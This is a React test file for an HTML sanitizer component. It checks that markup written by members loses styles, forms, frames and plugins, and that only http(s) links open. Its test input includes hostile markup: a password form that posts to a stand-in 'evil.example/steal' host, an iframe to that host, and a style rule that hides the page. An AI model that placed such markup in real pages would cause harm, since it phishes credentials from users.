/*
 * Renders the view with markup as a member might write it and looks at the resulting DOM and at
 * the calls to `window.open`, so the sanitizer and the click handler are tested together.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { SafeHtmlView } from './SafeHtmlView';

afterEach(() => {
  vi.restoreAllMocks();
});

describe('member-written HTML', () => {
  it('keeps text, pictures and links, and drops styles, forms, frames and plugins', () => {
    const html = [
      '<style>body { display: none }</style>',
      '<p style="position:fixed;inset:0">正文</p>',
      '<form action="https://evil.example/steal"><input name="pw"><textarea></textarea><select><option>1</option></select><button>发送</button></form>',
      '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">',
      '<img src="/p.png"><a href="https://www.velmora.cn/x">链接</a>',
    ].join('');
    render(<SafeHtmlView html={html} />);
    const view = screen.getByTestId('safe-html');
    // `[style]` covers the attribute on the paragraph, which itself stays with its text; the tag
    // names cover whole elements.
    expect(view.querySelector('style, form, input, button, textarea, select, iframe, object, embed, [style]')).toBeNull();
    expect(view.textContent).toContain('正文');
    expect(view.querySelector('img')?.getAttribute('src')).toBe('/p.png');
    expect(view.querySelector('a')?.getAttribute('href')).toBe('https://www.velmora.cn/x');
  });

  it('opens links, linked pictures too, only through the http(s) opener', () => {
    const opened = vi.spyOn(window, 'open').mockReturnValue(null);
    render(
      <SafeHtmlView
        html={'<a href="https://www.velmora.cn/a">网页</a><a href="/b"><img src="/p.png" alt="图"></a><a href="mailto:x@y.z">邮件</a><a>无址</a>'}
      />,
    );
    for (const text of ['网页', '邮件', '无址']) fireEvent.click(screen.getByText(text));
    fireEvent.click(screen.getByAltText('图'));
    // The picture's click finds its link through `closest`, and `/b` is resolved against the
    // page's base address, hence the origin. The mailto link and the one without `href` add no
    // call.
    expect(opened.mock.calls.map(([url]) => url)).toEqual(['https://www.velmora.cn/a', `${window.location.origin}/b`]);
  });
});
